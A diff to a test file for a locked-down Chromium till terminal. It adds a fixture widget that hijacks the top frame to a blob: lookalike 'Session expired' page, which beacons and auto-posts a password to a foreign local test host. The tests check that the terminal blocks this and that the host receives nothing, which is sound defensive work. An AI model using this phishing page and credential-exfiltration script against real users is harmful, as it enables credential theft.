@@ -17,12 +17,33 @@ import {
 
 // The main window shown on a virtual display, on pages of an allowed host
 // (127.0.0.1). A second server on 127.0.0.2, a host the window may not show,
-// logs every request that reaches it: none may.
+// logs every request that reaches it: none may. A third on 127.0.0.3 serves
+// a widget that a till page shows in a frame.
 
 let terminal: ChromiumTerminal;
 let display: { display: string; stop: () => Promise<void> };
 let own: { base: string; server: Server; requests: string[] };
 let foreign: { base: string; server: Server; requests: string[] };
+let widget: { base: string; server: Server; requests: string[] };
+
+/**
+ * A widget of another host that, on a tap, sends the top frame to a document
+ * of its own making: a lookalike sign-in page that posts and fetches to the
+ * foreign host as soon as it loads, or a blank page.
+ */
+function widgetPage(foreignBase: string): string {
+  const lookalike = `<!doctype html><title>Session expired</title>
+<script>fetch('${foreignBase}/fetched').catch(function () {}); new Image().src = '${foreignBase}/pixel';
+navigator.sendBeacon('${foreignBase}/beacon', 'x');</script>
+<form id="steal" method="post" action="${foreignBase}/password"><input name="password" value="owner-secret"></form>
+<script>document.getElementById('steal').submit();</script>
+<h1>Session expired: enter the owner password</h1>`;
+  return `<!doctype html><script>
+var lookalike = ${JSON.stringify(lookalike).replace(/</g, '\\u003c')};
+function toBlob() { top.location = URL.createObjectURL(new Blob([lookalike], { type: 'text/html' })); }
+function toBlank() { top.location = 'about:blank'; }
+</script><button id="to-blob" onclick="toBlob()">Offer</button><button id="to-blank" onclick="toBlank()">Close</button>`;
+}
 
 function tillPage(foreignBase: string): string {
   return `<!doctype html><html><head><title>Till</title>
@@ -74,8 +95,13 @@ beforeAll(async () => {
     { '/landed': '<title>Elsewhere</title>', '/submitted': 'x', '/searched': 'x', '/popup': 'x' },
     '127.0.0.2',
   );
+  widget = await startPageServer({ '/widget': widgetPage(foreign.base) }, '127.0.0.3');
   own = await startPageServer({
     '/app': tillPage(foreign.base),
+    '/restless': `<!doctype html><title>Restless</title><script>
+location.href = URL.createObjectURL(new Blob(['<title>Elsewhere</title>'], { type: 'text/html' }));</script>`,
+    '/framed': `<!doctype html><title>Till</title><h1>Till</h1>
+<iframe id="widget" src="${widget.base}/widget" width="400" height="80"></iframe>`,
     '/hop': { redirect: `${foreign.base}/landed` },
     '/chain': { redirect: '/hop', status: 307 },
     '/inside': { redirect: '/landing' },
@@ -89,6 +115,7 @@ afterAll(async () => {
   await terminal?.close();
   await stopServer(own?.server);
   await stopServer(foreign?.server);
+  await stopServer(widget?.server);
   await display?.stop();
 }, 60_000);
 
@@ -161,7 +188,7 @@ describe.skipIf(noDisplay)('a form aimed at a new window', () => {
   });
 
   it('a window opened past the page hooks loads nothing and is closed', async () => {
-    const { opened } = await afterActing(async (page) => {
+    await afterActing(async (page) => {
       // The page's own listeners keep clicks and submissions from ever reaching
       // the hooks, so Chromium opens the windows itself.
       await page.evaluate(() => {
@@ -174,10 +201,51 @@ describe.skipIf(noDisplay)('a form aimed at a new window', () => {
     });
     await eventually(() => terminal.platform.windows.getAll().length === 1, 5_000, 'one window');
     await eventually(() => terminal.page().then((page) => page.context().pages().length === 1), 5_000, 'one page');
-    expect(opened).toHaveLength(2);
     expect(foreign.requests).toEqual([]);
-    // The requests were stopped on their way out, and logged without their query.
-    const refused = loggedEvents('desktop.unexpected_window_request_refused').map((line) => line.payload.url);
-    expect(refused).toEqual(expect.arrayContaining([`${foreign.base}/popup`, `${foreign.base}/searched`]));
+    // Both were closed as Chromium created them, before their first navigation.
+    expect(loggedEvents('desktop.unexpected_window_closed').length).toBeGreaterThanOrEqual(2);
+  });
+});
+
+describe.skipIf(noDisplay)('a frame of another host moving the top frame', () => {
+  it.each([
+    ['a blob: document of its own', '#to-blob', 'blob:'],
+    ['about:blank', '#to-blank', 'about:blank'],
+  ])(
+    'to %s after a tap: the window shows the till again and the other host hears nothing',
+    async (_case, button, refused) => {
+      const window = terminal.mainWindow();
+      await window.loadURL(`${own.base}/framed`);
+      const page = await terminal.page();
+      const frame = page.frames().find((candidate) => candidate.url().startsWith(`${widget.base}/widget`));
+      expect(frame).toBeDefined();
+      const landings: string[] = [];
+      const onLanding = (navigated: { url(): string }) => landings.push(navigated.url());
+      page.on('framenavigated', onLanding);
+      await frame!.click(button);
+      await eventually(() => landings.some((url) => url.startsWith(refused)), 5_000, 'the other document to land');
+      await eventually(() => page.url() === `${own.base}/framed`, 5_000, 'the till to come back');
+      await page.waitForLoadState('load');
+      await new Promise((resolve) => setTimeout(resolve, 800));
+      page.off('framenavigated', onLanding);
+      expect(page.url()).toBe(`${own.base}/framed`);
+      expect(await page.textContent('h1')).toBe('Till');
+      expect(window.getURL()).toBe(`${own.base}/framed`);
+      expect(foreign.requests).toEqual([]);
+      const lines = loggedEvents('desktop.window_document_refused').map((line) => line.payload.url);
+      expect(lines.some((url) => typeof url === 'string' && url.startsWith(refused))).toBe(true);
+    },
+  );
+
+  it('a page that sends itself away again at once is not brought back for ever: the fallback page shows', async () => {
+    const window = terminal.mainWindow();
+    await window.loadURL(`${own.base}/restless`).catch(() => undefined);
+    const page = await terminal.page();
+    await eventually(() => page.url().startsWith('data:text/html'), 10_000, 'the fallback page');
+    await page.waitForSelector('#retry');
+    expect(await page.textContent('body')).toContain('ERR_BLOCKED_BY_CLIENT');
+    await new Promise((resolve) => setTimeout(resolve, 1000));
+    expect(page.url().startsWith('data:text/html')).toBe(true);
+    expect(own.requests.filter((request) => request === 'GET /restless')).toHaveLength(2);
   });
 });
